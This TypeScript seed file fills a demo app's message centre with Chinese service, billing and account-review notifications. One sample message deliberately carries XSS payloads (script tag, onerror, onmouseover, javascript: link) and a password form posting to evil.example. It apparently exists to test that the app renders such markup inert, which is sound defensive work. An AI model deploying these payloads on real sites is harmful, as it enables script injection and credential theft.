import { demoUsers, type UserName } from '../db/demo-accounts.ts'
import { DAY } from '../lib/time.ts'
import type { Seed } from './index.ts'
import { orderId, seededOrderId, type LaterOrderName, type OrderName } from './orders.ts'
import { qualificationSeeds } from './qualifications.ts'

/*
 * The demo messages of the three classes (1 账号审核, 2 服务通知, 3 服务单跟进):
 * the notices of the seeded orders' changes, the review notices, and samples
 * for the message centre's own cases.
 */

interface SeedMessage {
  user: UserName
  classify: 1 | 2 | 3
  title: string
  content: string
  minutesAgo: number
  read: boolean
  jumpTo?: string
  /** The order the message leads to, and from which side it is seen. */
  order?: OrderName
  isSp?: boolean
  keywords?: string
}

const SEED_MESSAGES: SeedMessage[] = [
  { user: 'kehu', classify: 1, title: '账号审核通过', content: '<p>您的企业账号已审核通过，欢迎使用汇能宝。</p>', minutesAgo: 60 * 24 * 40, read: true },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单已接单',
    content: '<p>您上报的服务单已被中豫电力技术服务有限公司接单，点击查看服务单详情。</p>',
    minutesAgo: 90,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuAcceptedByFuwu',
    isSp: false,
    keywords: '查看服务单详情',
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务已完成，请评价',
    content: '<p>您的服务单已完成服务，请前往评价。</p>',
    minutesAgo: 60 * 26,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuAwaitingEvaluation',
    isSp: false,
    keywords: '前往评价',
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单已关闭',
    content: '<p>您取消的服务单已关闭。</p>',
    minutesAgo: 60 * 24 * 3,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuCancelled',
    isSp: false,
    keywords: '服务单',
  },
  {
    user: 'fuwu',
    classify: 1,
    title: '服务商资质审核通过',
    content: '<p>贵公司的服务商资质申请已通过审核，可在服务商资质管理中查看。</p>',
    minutesAgo: 60 * 24 * 60,
    read: true,
    jumpTo: 'QUALIFICATION_MANAGEMENT',
    keywords: '服务商资质管理',
  },
  {
    user: 'fuwu',
    classify: 2,
    title: '新的服务单待接单',
    content: '<p>营销中心向您指派了一张服务单，请及时接单。</p>',
    minutesAgo: 30,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuAssignedToFuwu',
    isSp: true,
    keywords: '服务单',
  },
  {
    user: 'fuwu',
    classify: 2,
    title: '用户申请关闭服务单',
    content: '<p>用户申请关闭服务单，请等待审核结果。</p>',
    minutesAgo: 60 * 5,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'duojueCloseRequested',
    isSp: true,
    keywords: '服务单',
  },
  {
    user: 'duojue',
    classify: 2,
    title: '新的服务单待接单',
    content: '<p>有一张与您服务项目匹配的服务单，请及时接单。</p>',
    minutesAgo: 45,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuOffered',
    isSp: true,
    keywords: '服务单',
  },
  {
    user: 'duojue',
    classify: 2,
    title: '服务单已接单',
    content: '<p>您上报的服务单已被接单，点击查看服务单详情。</p>',
    minutesAgo: 60 * 30,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    order: 'duojueCloseRequested',
    isSp: false,
    keywords: '查看服务单详情',
  },
  { user: 'yingxiao', classify: 1, title: '新的注册申请', content: '<p>有新的企业注册申请待审核。</p>', minutesAgo: 120, read: false },
  {
    user: 'yingxiao',
    classify: 2,
    title: '新的服务单待派单',
    content: '<p>客户上报了新的服务单，请及时派单。</p>',
    minutesAgo: 20,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuReported',
    isSp: false,
    keywords: '服务单',
  },
  {
    user: 'gongsi',
    classify: 3,
    title: '服务单超时未接单',
    content: '<p>有服务单超过24小时未被接单，请跟进。</p>',
    minutesAgo: 60 * 3,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuReported',
    isSp: false,
    keywords: '服务单',
  },
  {
    user: 'gongsi',
    classify: 3,
    title: '服务单已完成',
    content: '<p>服务单已完成并获得评价。</p>',
    minutesAgo: 60 * 24 * 2,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    order: 'kehuCompleted',
    isSp: false,
    keywords: '服务单',
  },
  { user: 'guanli', classify: 1, title: '新的服务商资质申请', content: '<p>有新的服务商资质申请待审核。</p>', minutesAgo: 60 * 8, read: false },
  {
    user: 'guanli',
    classify: 3,
    title: '服务单申请关闭',
    content: '<p>用户申请关闭服务单，请审核。</p>',
    minutesAgo: 60 * 5,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    order: 'duojueCloseRequested',
    isSp: false,
    keywords: '服务单',
  },
]

/** Further notices of the seeded orders. */
interface WorkflowMessage {
  user: UserName
  classify: 2 | 3
  title: string
  text: string
  order: OrderName | LaterOrderName
  isSp: boolean
  keyword: string
  minutesAgo: number
}

const WORKFLOW_MESSAGES: WorkflowMessage[] = [
  {
    user: 'fuwu',
    classify: 2,
    title: '服务已完成，请评价',
    text: '您上报的服务单已完成服务，请对本次服务进行评价。',
    order: 'fuwuAwaitingEvaluationByDuojue',
    isSp: false,
    keyword: '服务单',
    minutesAgo: 50,
  },
  { user: 'duojue', classify: 2, title: '新的服务单待接单', text: '有一张与您的服务项目匹配的服务单，请及时接单。', order: 'kehuOffered', isSp: true, keyword: '服务单', minutesAgo: 40 },
  {
    user: 'yingxiao',
    classify: 2,
    title: '服务单申请关闭待审核',
    text: '郑州恒信新材料有限公司申请关闭服务单，请及时审核。',
    order: 'duojueCloseRequested',
    isSp: false,
    keyword: '服务单',
    minutesAgo: 60 * 5,
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务计划已确定',
    text: '您的服务单服务计划已确定，工程师将按计划上门服务。',
    order: 'kehuInServiceByFuwu',
    isSp: false,
    keyword: '服务单',
    minutesAgo: 60 * 24 * 5,
  },
]

interface SampleMessage {
  user: UserName
  classify: 1 | 2 | 3
  title: string
  content: string
  minutesAgo: number
  read: boolean
  jumpTo?: string
  /** The link's parameters as the message carries them (a JSON text, not always a sound one). */
  jumpParams?: string
  keywords?: string
}

/** Monthly bill notices of the customer: more than one page of service notices. */
function billNotices(): SampleMessage[] {
  return Array.from({ length: 14 }, (_, i) => ({
    user: 'kehu' as const,
    classify: 2 as const,
    title: `电费账单已出账（第${14 - i}期）`,
    content: `<p>您的第${14 - i}期电费账单已出账，请在“售电业务”中查看本期结算电量与电费明细。</p>`,
    minutesAgo: (i + 1) * 30 * 24 * 60 + 600,
    read: i > 1,
  }))
}

/** The customer's missing order: no such order exists. */
export const MISSING_ORDER_ID = '1520000000000099999'

/**
 * Messages beside those of the workflows: bill notices that fill more than a
 * page, a notice for the guest, review notices, notices whose link leads
 * nowhere, and notices pasted with markup that must never become active.
 */
const SAMPLES: SampleMessage[] = [
  ...billNotices(),
  {
    user: 'kehu',
    classify: 1,
    title: '账号安全提醒',
    // Copied from an e-mail template: only its text may reach the screen.
    content:
      '<p onmouseover="window.__hostile = \'hover\'">您的账号于今日在新设备上登录，如非本人操作，请及时修改密码。</p>' +
      '<script>window.__hostile = \'script\'</script><img src="/power/files/missing" onerror="window.__hostile = \'onerror\'">' +
      '<p><a href="javascript:window.__hostile = \'link\'">立即修改密码</a></p>' +
      '<form action="https://evil.example/collect"><input name="password" placeholder="请输入原密码"><button>确认</button></form>' +
      '<iframe src="https://evil.example/frame"></iframe>',
    minutesAgo: 15,
    read: false,
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单状态更新',
    content: '<p>您上报的服务单状态已更新，请查看服务单详情。</p>',
    minutesAgo: 60 * 24 * 5,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: MISSING_ORDER_ID, isSp: false }),
    keywords: '服务单详情',
  },
  {
    user: 'kehu',
    classify: 2,
    title: '服务单提醒',
    content: '<p>您有一张服务单需要处理，请查看服务单详情。</p>',
    minutesAgo: 60 * 24 * 6,
    read: true,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: '{infoId:',
    keywords: '服务单详情',
  },
  {
    user: 'youke',
    classify: 2,
    title: '欢迎体验汇能宝',
    content: '<p>您正在以游客身份体验汇能宝，注册企业账号后可使用用能监测、售电业务和综合服务。</p>',
    minutesAgo: 60 * 24,
    read: false,
  },
  {
    user: 'gongsi',
    classify: 1,
    title: '新的注册申请',
    content: '<p>郑州合力机械有限公司提交了企业注册申请，请在待办事项中审核。</p>',
    minutesAgo: 60 * 6,
    read: false,
  },
  {
    user: 'gongsi',
    classify: 2,
    title: '服务单已接单',
    content: '<p>中豫电力技术服务有限公司已接单，点击查看服务单。</p>',
    minutesAgo: 60 * 26,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: orderId('kehuAcceptedByFuwu'), isSp: false }),
    keywords: '查看服务单',
  },
  {
    user: 'duojue',
    classify: 1,
    title: '服务商资质审核通过',
    content: '<p>您的服务商资质申请已通过审核，可在服务商资质管理中查看。</p>',
    minutesAgo: 60 * 24 * 20,
    read: true,
    jumpTo: 'QUALIFICATION_MANAGEMENT',
    keywords: '服务商资质管理',
  },
  {
    user: 'fuwu',
    classify: 2,
    title: '服务评价已完成',
    content: '<p>用户已对您的服务进行评价，点击查看服务单。</p>',
    minutesAgo: 60 * 24 * 2 + 30,
    read: false,
    jumpTo: 'ORDER_DETAILS',
    jumpParams: JSON.stringify({ infoId: orderId('kehuCompleted'), isSp: true }),
    keywords: '查看服务单',
  },
]

/** The messages of every list above, with their ids. */
export const messagesSeed: Seed = {
  name: 'messages',
  plant(db, { deploy, now }) {
    const users = demoUsers(deploy)
    const insert = db.prepare(`INSERT INTO messages (id, user_id, msg_classify, title, content, jump_to, jump_params, jump_keywords, created_at, read_at)
      VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`)
    SEED_MESSAGES.forEach((m, i) => {
      const createdAt = now - m.minutesAgo * 60_000
      const params = m.order ? JSON.stringify({ infoId: orderId(m.order), isSp: m.isSp === true }) : null
      const id = `15300000000000${String(i + 1).padStart(5, '0')}`
      insert.run(id, users[m.user].id, m.classify, m.title, m.content, m.jumpTo ?? null, params, m.keywords ?? null, createdAt, m.read ? createdAt + 600_000 : null)
    })
    WORKFLOW_MESSAGES.forEach((m, i) => {
      const createdAt = now - m.minutesAgo * 60_000
      const params = JSON.stringify({ infoId: seededOrderId(m.order), isSp: m.isSp })
      insert.run(`15300000000000${String(101 + i).padStart(5, '0')}`, users[m.user].id, m.classify, m.title, `<p>${m.text}</p>`, 'ORDER_DETAILS', params, m.keyword, createdAt, null)
    })
    // The reviews waiting for the company's staff (qualifications.ts).
    const a = qualificationSeeds.applicant
    insert.run('1530000000000020001', users.gongsi.id, 1, '新的服务商资质申请', `<p>${a.orgName}提交了服务商资质申请，请及时审核。</p>`, null, null, null, now - DAY, null)
    insert.run(
      '1530000000000020002',
      users.gongsi.id,
      1,
      '新的注册申请',
      `<p>${qualificationSeeds.registrations.zhengzhou.orgName}提交了注册申请，请及时审核。</p>`,
      null,
      null,
      null,
      now - 2 * DAY,
      null,
    )
    SAMPLES.forEach((m, i) => {
      const createdAt = now - m.minutesAgo * 60_000
      const id = `15300000000001${String(i + 1).padStart(5, '0')}`
      insert.run(id, users[m.user].id, m.classify, m.title, m.content, m.jumpTo ?? null, m.jumpParams ?? null, m.keywords ?? null, createdAt, m.read ? Math.min(now, createdAt + DAY / 24) : null)
    })
  },
}
